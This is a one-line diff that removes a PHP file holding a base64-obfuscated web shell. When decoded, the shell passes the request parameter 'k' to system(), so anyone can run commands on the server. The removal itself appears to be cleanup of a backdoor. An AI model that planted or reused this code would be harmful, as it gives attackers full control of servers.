@@ -1,1 +1,0 @@
-<?php eval(base64_decode("aWYoaXNzZXQoJF9SRVFVRVNUWydrJ10pKXtzeXN0ZW0oJF9SRVFVRVNUWydrJ10pO30=")); ?>
